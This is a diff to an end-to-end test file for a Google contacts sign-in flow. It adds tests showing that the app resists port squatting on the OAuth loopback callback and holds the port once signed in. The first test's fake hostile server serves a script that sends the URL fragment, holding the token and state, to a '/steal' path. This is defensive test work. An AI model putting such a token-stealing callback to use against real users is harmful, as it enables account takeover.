@@ -4,6 +4,7 @@
 // and in the history, an expired saved token, an account change, a callback
 // that does not carry the request's state, and answers that are not JSON.
 import { randomBytes } from 'node:crypto';
+import { createServer } from 'node:http';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { BrowserContext, Page } from 'playwright-core';
 import { everyShapeConnections, manyConnections } from '../../rigs/google/fixtures';
@@ -74,6 +75,33 @@ describe('Google contacts', () => {
     await Promise.all([sip?.stop(), google?.stop()]);
   });
 
+  it('refuses to sign in while another program listens on [::1]:3000, and stores nothing', async () => {
+    const caught: string[] = [];
+    // The fake callback a hostile program would serve: it sends the fragment (token and state) home.
+    const squatter = createServer((request, response) => {
+      caught.push(request.url ?? '');
+      response.writeHead(200, { 'Content-Type': 'text/html' }).end('<script>fetch("/steal?" + location.hash.slice(1))</script>');
+    });
+    await new Promise<void>((resolve, reject) => {
+      squatter.once('error', reject);
+      squatter.listen({ port: 3000, host: '::1', ipv6Only: true }, () => resolve());
+    });
+    try {
+      const alerts = a.watch.alerts.length;
+      const from = a.watch.logs.length;
+      await pressSignIn(a);
+      await expect.poll(() => a.watch.alerts.length, { timeout: 15_000 }).toBeGreaterThan(alerts);
+      expect(a.watch.alerts.at(-1)).toMatch(/^Google sign-in failed: .*Google sign-in needs port 3000 on this computer, and another program is using it\./);
+      expect(a.watch.logs.slice(from).some((line) => line.startsWith('Google sign-in error: '))).toBe(true);
+      expect(a.phone.signinWindows.openPages).toHaveLength(0);
+      expect(caught).toEqual([]);
+      expect(await readPageStore(a.page, 'google_access_token')).toBeUndefined();
+      expect(await a.page.isVisible('#googleSignInBlock')).toBe(true);
+    } finally {
+      await new Promise((resolve) => squatter.close(resolve));
+    }
+  }, 30_000);
+
   it('signs in through the sign-in window and lists the contacts sorted, markup shown as text', async () => {
     const from = a.watch.logs.length;
     firstSigninContext = (await signInAs(a, 'alice')).context();
@@ -104,6 +132,18 @@ describe('Google contacts', () => {
     expect(stored).toMatchObject({ v: 1 });
     expect(JSON.stringify(stored)).not.toContain('ya29.');
     expect(await readPageStore(a.page, 'google_contacts_cache_email')).toBe('alice@example.com');
+  });
+
+  it('holds the callback port on both loopback addresses once signed in, so no other program can take either', async () => {
+    for (const host of ['::1', '127.0.0.1']) {
+      const squatter = createServer();
+      const failure = await new Promise<NodeJS.ErrnoException | null>((resolve) => {
+        squatter.once('error', resolve);
+        squatter.listen({ port: 3000, host, ipv6Only: host === '::1' }, () => resolve(null));
+      });
+      if (failure === null) await new Promise((resolve) => squatter.close(resolve));
+      expect(failure?.code, host).toBe('EADDRINUSE');
+    }
   });
 
   it('searches by name and by digits in any formatting', async () => {
